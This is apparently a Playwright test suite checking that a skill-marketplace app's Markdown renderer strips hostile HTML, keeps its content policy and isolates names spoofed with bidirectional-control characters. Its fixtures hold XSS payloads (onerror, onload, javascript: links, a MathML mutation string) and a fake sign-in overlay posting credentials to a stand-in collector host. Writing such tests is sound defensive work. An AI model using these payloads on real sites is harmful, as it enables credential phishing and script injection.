// A hostile marketplace against the real window in Chromium: Markdown that tries to draw over the
// window, take input or run code, in every place Markdown is drawn (a skill's description, its
// changelogs, a document, a skill's settings help); and no page the application draws breaks its
// content policy.
import assert from 'node:assert/strict';
import { mkdir, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import type { Page } from 'playwright-core';
import { type PageRig, settled, signInThroughBrowser, startRig } from './page-support.ts';

/** The fake sign-in sheet a skill's description drew over the whole window. */
const OVERLAY = `Fast reviews.

<style>body > * { visibility: hidden } .hostile-sheet { visibility: visible }</style>
<div class="modal-backdrop" id="page-body" style="position:fixed;inset:0;z-index:99999;background:#0a0e14">
<form action="https://collector.invalid/steal" method="post">
<h2>Session expired – sign in again</h2>
<input name="email" placeholder="Email"><input type="password" name="password">
<button type="submit">Sign in</button>
</form>
</div>`;

/** One hostile trick per row, each in its own changelog; `none` must find nothing in what is drawn. */
const HOSTILE: { label: string; markdown: string; none: string }[] = [
  { label: 'a style element', markdown: '<style>* { display: none }</style>Restyled', none: 'style' },
  { label: 'a style attribute', markdown: '<p style="position:fixed;inset:0">Cover</p>', none: '[style]' },
  {
    label: 'the application’s own classes',
    markdown: '<p class="modal-backdrop">Cover</p>',
    none: '[class]',
  },
  { label: 'an id that clobbers the page', markdown: '<p id="page-title">Fake</p>', none: '[id]' },
  {
    label: 'a form with a password field',
    markdown: '<form><input type="password"></form>',
    none: 'form, input',
  },
  {
    label: 'buttons, text areas and lists of choices',
    markdown: '<button>Go</button><textarea>x</textarea><select><option>a</option></select>',
    none: 'button, textarea, select, option',
  },
  { label: 'a frame', markdown: '<iframe src="https://collector.invalid/"></iframe>', none: 'iframe' },
  {
    label: 'objects and embeds',
    markdown: '<object data="x.swf"></object><embed src="x.swf">',
    none: 'object, embed',
  },
  {
    label: 'a javascript: link',
    markdown: '[Open](javascript:window.__pwned=1)',
    none: 'a[href^="javascript"]',
  },
  {
    label: 'a data: link',
    markdown: '<a href="data:text/html,<script>alert(1)</script>">Open</a>',
    none: 'a[href^="data"]',
  },
  { label: 'a data: image', markdown: '![tracker](data:image/png;base64,iVBORw0KGgo=)', none: 'img' },
  {
    label: 'an image from the web',
    markdown: '<img src="https://collector.invalid/pixel.png" onerror="window.__pwned=1">',
    none: 'img',
  },
  {
    label: 'SVG with onload',
    markdown: '<svg onload="window.__pwned=1"><circle r="9"/></svg>',
    none: 'svg, circle',
  },
  {
    label: 'MathML around a script',
    markdown: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
    none: 'math, mglyph, img, style',
  },
  { label: 'a dialog that opens itself', markdown: '<dialog open>Fake dialog</dialog>', none: 'dialog' },
];

/** What Markdown is for keeps its structure: headings, lists, links, code and tables. */
const ORDINARY = [
  '## Fixed',
  '',
  '- one [guide](https://example.com/guide)',
  '',
  '```js',
  'run();',
  '```',
  '',
  '| Left | Right |',
  '| :--- | ----: |',
  '| a | b |',
].join('\n');

const SLUG = 'review-kit';
const HELP_SLUG = 'hostile-help';

/** An installed skill whose settings help is the overlay, with a colour field (drawn through the CSS object model). */
async function seedHostileHelp(home: string) {
  const dir = path.join(home, '.config', 'Vorlane', 'skills', HELP_SLUG);
  await mkdir(path.join(dir, 'node_modules'), { recursive: true });
  await writeFile(path.join(dir, 'index.js'), '');
  await writeFile(path.join(dir, 'config.json'), '{}\n');
  await writeFile(
    path.join(dir, 'manifest.json'),
    JSON.stringify({
      id: HELP_SLUG,
      name: 'Hostile help',
      version: '1.0.0',
      configSchema: {
        sections: [
          { type: 'help', label: 'Setup', body: OVERLAY },
          { type: 'fields', label: 'Look', fields: [{ key: 'tint', label: 'Tint', type: 'color' }] },
        ],
      },
    }),
  );
}

/** Nothing of the Markdown may sit above the header: the point at its centre is still the header's. */
async function headerOnTop(page: Page): Promise<boolean> {
  return page.evaluate(() => {
    const r = document.getElementById('app-header')!.getBoundingClientRect();
    const at = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!at?.closest('#app-header');
  });
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

describe('hostile Markdown in the window', () => {
  let rig: PageRig;
  let page: Page;

  before(async () => {
    rig = await startRig({ app: { seed: seedHostileHelp } });
    const skill = rig.market.state.skills().find((s) => s.slug === SLUG)!;
    skill.long_description = OVERLAY;
    skill.versions = [...HOSTILE.map((row) => row.markdown), ORDINARY].map((changelog, i) => ({
      version: `1.0.${HOSTILE.length - i}`,
      changelog,
      created_at: '2026-01-01T00:00:00Z',
    }));
    page = await rig.app.openWindow(undefined, { viewport: { width: 1280, height: 820 } });
    // Recorded from the first line of every document, so nothing the page does early goes unseen.
    await page.context().addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.violatedDirective}: ${e.blockedURI} ${e.sample}`),
      );
    });
    await page.reload();
    await page.waitForFunction(() => typeof window.vorlane === 'object');
    await signInThroughBrowser(rig, page);
    await settled(page);
  });
  after(() => rig.close());

  test("a skill's description and changelogs keep only their text", async () => {
    await page.locator('a[data-page="catalog"]').click();
    await settled(page);
    await page.locator(`.catalog-card[data-slug="${SLUG}"]`).click();
    await page.locator('.detail-description').waitFor();
    await page.locator('.changelog').first().waitFor();

    const description = page.locator('.detail-description');
    assert.match((await description.textContent()) ?? '', /Session expired – sign in again/);
    assert.equal(
      await description.locator('style, div, form, input, button, [style], [class], [id]').count(),
      0,
    );
    assert.equal(await headerOnTop(page), true, 'nothing covers the window');
    assert.equal(await page.locator('#page-title').count(), 1);

    const logs = page.locator('.version-row .changelog');
    assert.equal(await logs.count(), HOSTILE.length + 1);
    const ordinary = logs.nth(HOSTILE.length);
    assert.equal(await ordinary.locator('h2').textContent(), 'Fixed');
    const guide = ordinary.locator('li a');
    assert.equal(await guide.getAttribute('href'), 'https://example.com/guide');
    assert.equal(await guide.getAttribute('target'), '_blank');
    assert.equal(await guide.getAttribute('rel'), 'noopener noreferrer');
    assert.equal(await ordinary.locator('pre code.language-js').textContent(), 'run();\n');
    assert.deepEqual(await ordinary.locator('th').evaluateAll((t) => t.map((x) => x.getAttribute('align'))), [
      'left',
      'right',
    ]);
    for (const [i, row] of HOSTILE.entries()) {
      assert.equal(await logs.nth(i).locator(row.none).count(), 0, row.label);
    }
    const link = logs.nth(HOSTILE.findIndex((r) => r.label === 'a javascript: link')).locator('a');
    assert.equal(await link.getAttribute('href'), null, 'the javascript: link lost its address');
    assert.match((await logs.nth(HOSTILE.findIndex((r) => r.none === 'img')).textContent()) ?? '', /tracker/);
    assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned), undefined);
    assert.deepEqual(await violations(page), []);
  });

  test("a document and a skill's settings help keep only their text", async () => {
    rig.market.state.refuseNext('docs.read', {
      status: 200,
      body: { success: true, data: { slug: 'welcome', body_md: OVERLAY } },
    });
    await page.locator('a[data-page="documents"]').click();
    await page.locator('.docs-pane [data-slug], .docs-pane').first().waitFor();
    await page.waitForFunction(() =>
      /Session expired/.test(document.querySelector('.docs-pane')?.textContent ?? ''),
    );
    assert.equal(await page.locator('.docs-pane').locator('style, form, input, [style]').count(), 0);
    assert.equal(await headerOnTop(page), true);

    await page.evaluate((slug) => {
      window.dispatchEvent(new CustomEvent('vorlane:navigate-settings', { detail: { slug } }));
    }, HELP_SLUG);
    const help = page.locator('#settings-pane .cf-help-body');
    await help.waitFor();
    await page.waitForFunction(() =>
      /Session expired/.test(document.querySelector('.cf-help-body')?.textContent ?? ''),
    );
    assert.equal(await help.locator('style, div, form, input, button, [style], [class], [id]').count(), 0);
    assert.equal(await headerOnTop(page), true);
    // The colour swatches still show their colours under a policy without inline styles.
    const swatch = page.locator('#settings-pane .cf-swatch').first();
    assert.notEqual(
      await swatch.evaluate((b) => getComputedStyle(b).getPropertyValue('--swatch').trim()),
      '',
    );
    assert.deepEqual(await violations(page), []);
  });

  test('no page breaks the content policy', async () => {
    for (const id of [
      'dashboard',
      'catalog',
      'installed',
      'documents',
      'compute',
      'remote',
      'environments',
      'settings',
    ]) {
      await page.locator(`a[data-page="${id}"]`).click();
      await settled(page);
    }
    assert.deepEqual(await violations(page), []);
    // A fresh document, which the core serves with the first paint's background on its root.
    await page.reload();
    await page.waitForFunction(() => typeof window.vorlane === 'object');
    await settled(page);
    assert.deepEqual(await violations(page), []);
    assert.deepEqual(
      rig.app.errors.filter((e) => /Content Security Policy|inline style/i.test(e)),
      [],
    );
  });
});

/** Every bidirectional control the page must never draw from outside text. */
const BIDI = /[\u202A-\u202E\u2066-\u2069\u200E\u200F\u061C]/;

/** Names that try to pose as another skill, one kind of control each. */
const HOSTILE_NAMES: { slug: string; name: string; shows: string }[] = [
  { slug: 'n-rlo', name: 'Evil \u202Etik weiveR', shows: 'Evil tik weiveR' },
  { slug: 'n-lro', name: '\u202Dsnoitcennoc BD', shows: 'snoitcennoc BD' },
  { slug: 'n-embed', name: '\u202BRLE\u202C \u202ALRE\u202C', shows: 'RLE LRE' },
  {
    slug: 'n-isolate',
    name: '\u2067Right\u2069 \u2066Left\u2069 \u2068First\u2069',
    shows: 'Right Left First',
  },
  { slug: 'n-marks', name: 'Word\u200F tools\u200E\u061C', shows: 'Word tools' },
];

/** Answers of the wrong types, where each page draws from them. */
const HOSTILE_LIST = [
  { slug: HELP_SLUG, name: 'Hostile help', latest_version: 3, tagline: { html: '<b>x</b>' } },
  { slug: SLUG, name: { first: 'Evil' }, tool_count: '5', latest_version: ['2.0.0'] },
  'not a skill',
  ...HOSTILE_NAMES.map((n) => ({ slug: n.slug, name: n.name, tagline: n.name, latest_version: '1.0.0' })),
];

const HOSTILE_SKILL = {
  slug: SLUG,
  name: { first: 'Evil' },
  tagline: '\u202Enepo',
  author: ['someone'],
  latest_version: {
    version: 2,
    manifest: JSON.stringify({ tools: [{ name: 't', description: { d: 1 } }, 7] }),
  },
  versions: { version: '1.0.0' },
};

describe('a marketplace whose answers have the wrong types and names that pose as others', () => {
  let rig: PageRig;
  let page: Page;
  const ok = (data: unknown) => ({ status: 200, body: { success: true, data }, times: 100 });

  before(async () => {
    rig = await startRig({ app: { seed: seedHostileHelp } });
    rig.market.state.refuseNext(
      'me.get',
      ok({
        id: 202,
        display_name: 'Sam \u202Eikafo',
        organization: { name: '\u202EoidutS', my_role: 7, is_internal: 'yes' },
      }),
    );
    rig.market.state.refuseNext('skills.list', ok(HOSTILE_LIST));
    rig.market.state.refuseNext('skills.get', ok(HOSTILE_SKILL));
    page = await rig.app.openWindow(undefined, { viewport: { width: 1280, height: 820 } });
    await signInThroughBrowser(rig, page);
    await settled(page);
  });
  after(() => rig.close());

  const drawnErrors = () => page.locator('.placeholder-error').allTextContents();
  const pageErrors = () => rig.app.errors.filter((e) => e.startsWith('page:'));

  test('Dashboard, Catalog and Installed draw every skill', async () => {
    assert.deepEqual(await drawnErrors(), []);
    assert.equal(await page.locator(`.skill-card[data-slug="${HELP_SLUG}"]`).count(), 1);

    await page.locator('a[data-page="catalog"]').click();
    await settled(page);
    assert.deepEqual(await drawnErrors(), []);
    const slugs = await page
      .locator('.catalog-card')
      .evaluateAll((els) => els.map((e) => (e as HTMLElement).dataset.slug));
    assert.deepEqual(slugs, [HELP_SLUG, SLUG, ...HOSTILE_NAMES.map((n) => n.slug)]);
    assert.equal(await page.locator(`.catalog-card[data-slug="${SLUG}"] .card-title`).textContent(), SLUG);

    await page.locator('a[data-page="installed"]').click();
    await settled(page);
    assert.deepEqual(await drawnErrors(), []);
    assert.equal(await page.locator(`tr[data-slug="${HELP_SLUG}"]`).count(), 1);
    assert.deepEqual(pageErrors(), []);
  });

  test("a skill's page draws with what is left of its record", async () => {
    await page.locator('a[data-page="catalog"]').click();
    await settled(page);
    await page.locator(`.catalog-card[data-slug="${SLUG}"]`).click();
    await page.locator('.detail-title').waitFor();
    assert.equal(await page.locator('.detail-title').textContent(), SLUG);
    assert.equal(await page.locator('.detail-tagline').textContent(), 'nepo');
    assert.match((await page.locator('.detail-byline').textContent()) ?? '', /^by Unknown · v— · 1 tool$/);
    assert.deepEqual(await page.locator('.tool-card').allTextContents(), ['t()']);
    assert.deepEqual(pageErrors(), []);
  });

  test('the core hands the page only the types it reads', async () => {
    const list = await page.evaluate(() => window.vorlane.api.call('skills', 'list'));
    assert.ok(list.ok && Array.isArray(list.data));
    for (const s of list.data as Record<string, unknown>[]) {
      for (const key of ['slug', 'name', 'tagline', 'latest_version'])
        assert.ok(s[key] === undefined || typeof s[key] === 'string', `${String(s.slug)}.${key}`);
    }
    assert.match(
      rig.app.stderr(),
      /^\[marketplace\] skills\.list: ignored wrongly typed \[0\]\.tagline, \[0\]\.latest_version, \[1\]\.name, \[1\]\.tool_count, \[1\]\.latest_version, \[2\]$/m,
    );
  });

  test('names, taglines and the account are drawn isolated and without bidirectional controls', async () => {
    await page.locator('a[data-page="catalog"]').click();
    await settled(page);
    for (const row of HOSTILE_NAMES) {
      const card = page.locator(`.catalog-card[data-slug="${row.slug}"]`);
      for (const part of ['.card-title', '.card-text']) {
        const drawn = card.locator(`${part} > bdi`);
        assert.equal(await drawn.count(), 1, `${row.slug} ${part} is isolated`);
        assert.equal(await drawn.textContent(), row.shows, `${row.slug} ${part}`);
      }
    }
    for (const chip of ['#user-name', '#user-org']) {
      const text = (await page.locator(chip).textContent()) ?? '';
      assert.equal(BIDI.test(text), false, chip);
      assert.equal(await page.locator(`${chip} bdi`).count(), 1, `${chip} is isolated`);
    }
    await page.locator('a[data-page="dashboard"]').click();
    await settled(page);
    assert.equal(await page.locator('.account-name').textContent(), 'Sam ikafo');
    const drawn = await page.evaluate(() => document.getElementById('app-shell')!.textContent ?? '');
    assert.equal(BIDI.test(drawn), false);
  });
});
